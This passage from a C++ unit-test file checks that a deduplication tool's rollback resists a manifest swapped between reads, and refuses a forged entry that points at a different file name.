    EXPECT_EQ(stats.recreated_dirs, 0);
    EXPECT_EQ(stats.errors, 1);  // the batch, refused whole
    EXPECT_TRUE(fs::exists(m.manifest_path));
    for (const std::string& l : logs) EXPECT_FALSE(speaks_english(l)) << l;
  }
}


// The rollback reads its manifest once, through the reader: a copy swapped between two reads of
// its name (here through the file-system seam: the first open finds a forged copy, every later one
// the genuine) never lets a forged entry act under a genuine line's proof. The forged line is
// refused, nothing is put at the name it forged, and the file it names stays where the run put it.
TEST(DedupRollback, ACopySwappedBetweenTwoReadsPutsNothingAtAForgedName) {
  test::TempDir dir;
  const Tree t(dir.path());
  TreeRun run(t, false);
  const DedupMetrics m = DedupEngine(run.opt).run();
  ASSERT_EQ(m.errors, 0);
  const std::string genuine = test::read_file(m.manifest_path);
  // The forgery: the last move line sends its file to another name inside the sources.
  std::vector<std::string> lines;
  for (std::size_t at = 0; at < genuine.size();) {
    std::size_t end = genuine.find('\n', at);
    if (end == std::string::npos) end = genuine.size();
    lines.push_back(genuine.substr(at, end - at));
    at = end + 1;
  }
  std::size_t last_move = lines.size();
  for (std::size_t i = 0; i < lines.size(); ++i) {
    if (lines[i].find_first_not_of(" \r") == std::string::npos) continue;
    if (json_loads(lines[i]).value("type", std::string()) == "move") last_move = i;
  }
  ASSERT_LT(last_move, lines.size());
  JsonValue entry = json_loads(lines[last_move]);
  const fs::path original = entry.at("original_src").get<std::string>();
  const fs::path moved = entry.at("final_dst").get<std::string>();
  const fs::path forged_name = original.parent_path() / "forged_name.jpg";
  entry["original_src"] = forged_name.string();
  lines[last_move] = json_dumps(entry, json_one_line_form());
  std::string forged;
  for (const std::string& l : lines) forged += l + "\n";
  const fs::path forged_copy = dir / "forged.jsonl", aside = dir / "genuine.jsonl";
  test::write_file(forged_copy, forged);

  FileSystemOps ops = real_file_system_ops();
  bool swapped = false;
  ops.open = [real = ops.open, &swapped, &m, &forged_copy, &aside](const std::string& path, int flags, mode_t mode) {
    if (swapped || fs::path(path).lexically_normal() != fs::path(m.manifest_path).lexically_normal()) {
      return real(path, flags, mode);
    }
    swapped = true;
    fs::rename(m.manifest_path, aside);
    fs::rename(forged_copy, m.manifest_path);
    const int fd = real(path, flags, mode);
    fs::rename(m.manifest_path, forged_copy);
    fs::rename(aside, m.manifest_path);
    return fd;
  };
  std::vector<std::string> logs;
  DedupRollbackStats stats;
  {
    ScopedFileSystemOps seam(ops);
    stats = DedupEngine::rollback_manifest(m.manifest_path, [&](const std::string& l) { logs.push_back(l); }, {},
                                           run.restore());
  }
  ASSERT_TRUE(swapped);
  EXPECT_FALSE(fs::exists(forged_name)) << "a forged entry acted";
  EXPECT_TRUE(fs::exists(moved));
  EXPECT_GE(stats.errors, 1);
  EXPECT_TRUE(fs::exists(m.manifest_path));
  EXPECT_EQ(std::count_if(logs.begin(), logs.end(),
                          [](const std::string& l) { return l.starts_with("\u26A0\uFE0F Linha recusada, nada foi tocado: "); }),
            1);
}

}  // namespace
}  // namespace kestrix::dedup
